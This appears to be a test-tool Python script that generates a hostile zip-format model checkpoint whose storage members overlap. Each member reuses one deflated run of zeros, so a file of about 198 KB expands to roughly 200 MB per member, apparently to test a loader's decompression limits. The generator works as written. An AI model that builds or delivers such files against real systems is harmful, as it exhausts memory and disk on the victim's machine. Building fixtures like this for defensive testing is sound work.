#!/usr/bin/python3
"""A zip-layout checkpoint whose storage members overlap, so that all of them expand from one run
of deflated data (issue 30, 1).

    tools/hostile/overlapping_zip.py OUT [--members N] [--size BYTES]

Layout: "archive/data.pkl" (stored; a dictionary of one float32 tensor per storage, each as long
as its member), then the members "archive/data/0" ... "archive/data/<N-1>". Each member is
well-formed (its sizes and CRC-32 are right) but its deflated data is a stored block that quotes
the next member's local header, followed by that member's own data: the last member's data is one
deflated run of zeros (the kernel), and every member expands to the kernel's output plus the
headers quoted after it. A reader that bounds each member's expansion but not their sum holds N
times the kernel's output. The kernel is as large as the file size allows; the end-of-archive
comment takes the last few bytes so that the file is exactly BYTES long. Defaults: 14 members,
198,114 bytes (each member then expands to about 200 MB).
"""
import argparse
import os
import struct
import sys
import zlib

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import checkpoints  # noqa: E402

DOS_DATE = (1 << 5) | 1  # 1980-01-01
STORED, DEFLATED = 0, 8
CHUNK = bytes(1 << 20)


def local_header(name, method, crc, csize, usize):
    n = name.encode()
    return struct.pack("<4sHHHHHIIIHH", b"PK\x03\x04", 20, 0, method, 0, DOS_DATE, crc, csize, usize,
                       len(n), 0) + n


def central_header(name, method, crc, csize, usize, offset):
    n = name.encode()
    return struct.pack("<4sHHHHHHIIIHHHHHII", b"PK\x01\x02", 0x0314, 20, 0, method, 0, DOS_DATE, crc,
                       csize, usize, len(n), 0, 0, 0, 0, 0, offset) + n


def stored_block(data):
    """A deflate block that is not the last one and holds `data` as it is."""
    return struct.pack("<BHH", 0, len(data), len(data) ^ 0xFFFF) + data


def kernel(zeros):
    """`zeros` zero bytes as one raw deflate stream (its last block final), and their CRC-32."""
    c = zlib.compressobj(9, zlib.DEFLATED, -15)
    out, crc, left = [], 0, zeros
    while left:
        chunk = CHUNK[: min(left, len(CHUNK))]
        out.append(c.compress(chunk))
        crc = zlib.crc32(chunk, crc)
        left -= len(chunk)
    out.append(c.flush())
    return b"".join(out), crc


def build(members, zeros, comment=b""):
    names = [f"archive/data/{i}" for i in range(members)]
    data, crc = kernel(zeros)
    # From the last member back: each one's data quotes the next one's header, then runs on into
    # that member's data, so its expansion is that header followed by that member's expansion.
    chain = [None] * members  # (crc, compressed size, expanded size, local header)
    chain[-1] = (crc, len(data), zeros, local_header(names[-1], DEFLATED, crc, len(data), zeros))
    for i in range(members - 2, -1, -1):
        next_crc, next_csize, next_usize, next_header = chain[i + 1]
        crc = _crc_concat(zlib.crc32(next_header), next_crc, next_usize)
        csize = len(stored_block(next_header)) + next_csize
        usize = len(next_header) + next_usize
        chain[i] = (crc, csize, usize, local_header(names[i], DEFLATED, crc, csize, usize))

    tensors = {f"layer.{i}.weight": checkpoints.Tensor(
        checkpoints.Storage(str(i), chain[i][2] // 4), 0, (chain[i][2] // 4,), (1,))
        for i in range(members)}
    pkl = checkpoints.zip_pickle(tensors)
    pkl_crc = zlib.crc32(pkl)
    out = bytearray(local_header("archive/data.pkl", STORED, pkl_crc, len(pkl), len(pkl)) + pkl)
    offsets = [0]
    for i in range(members):
        offsets.append(len(out))
        out += chain[i][3]
        if i < members - 1:
            out += stored_block(chain[i + 1][3])[:5]  # the quoted header follows as member i + 1
    out += data
    cd_start = len(out)
    out += central_header("archive/data.pkl", STORED, pkl_crc, len(pkl), len(pkl), 0)
    for i in range(members):
        crc_i, csize, usize_i, _ = chain[i]
        out += central_header(names[i], DEFLATED, crc_i, csize, usize_i, offsets[i + 1])
    cd_size = len(out) - cd_start
    out += struct.pack("<4sHHHHIIH", b"PK\x05\x06", 0, 0, members + 1, members + 1, cd_size, cd_start,
                       len(comment)) + comment
    return bytes(out), chain[0][2]


def _gf2_times(mat, vec):
    out = 0
    i = 0
    while vec:
        if vec & 1:
            out ^= mat[i]
        vec >>= 1
        i += 1
    return out


def _gf2_square(mat):
    return [_gf2_times(mat, mat[n]) for n in range(32)]


def _crc_concat(crc1, crc2, len2):
    """The CRC-32 of A followed by B from crc1 = CRC-32(A), crc2 = CRC-32(B) and len(B) (zlib's
    crc32_combine), so that no member's expansion needs to be made to know its checksum."""
    odd = [0xEDB88320] + [1 << n for n in range(31)]  # the operator for one zero bit
    even = _gf2_square(odd)  # two zero bits
    odd = _gf2_square(even)  # four zero bits
    while True:
        even = _gf2_square(odd)  # first pass: one zero byte
        if len2 & 1:
            crc1 = _gf2_times(even, crc1)
        len2 >>= 1
        if not len2:
            break
        odd = _gf2_square(even)
        if len2 & 1:
            crc1 = _gf2_times(odd, crc1)
        len2 >>= 1
        if not len2:
            break
    return crc1 ^ crc2


def main():
    ap = argparse.ArgumentParser(description=__doc__.splitlines()[0])
    ap.add_argument("out")
    ap.add_argument("--members", type=int, default=14)
    ap.add_argument("--size", type=int, default=198114)
    a = ap.parse_args()
    # Deflated zeros take about 1/1030 of their length: start from that, then adjust the run
    # until the archive falls short of the size by less than 256 bytes, and fill those with the
    # end-of-archive comment.
    zeros = a.size * 1030
    while True:
        data, expanded = build(a.members, zeros)
        slack = a.size - len(data)
        if 0 <= slack < 256:
            break
        zeros += (slack - 128) * 1000
    data, expanded = build(a.members, zeros, b" " * slack)
    assert len(data) == a.size
    print(f"{a.out}: {checkpoints.write(a.out, data)} bytes, {a.members} members expanding to "
          f"{expanded:,} bytes each at most")


if __name__ == "__main__":
    main()
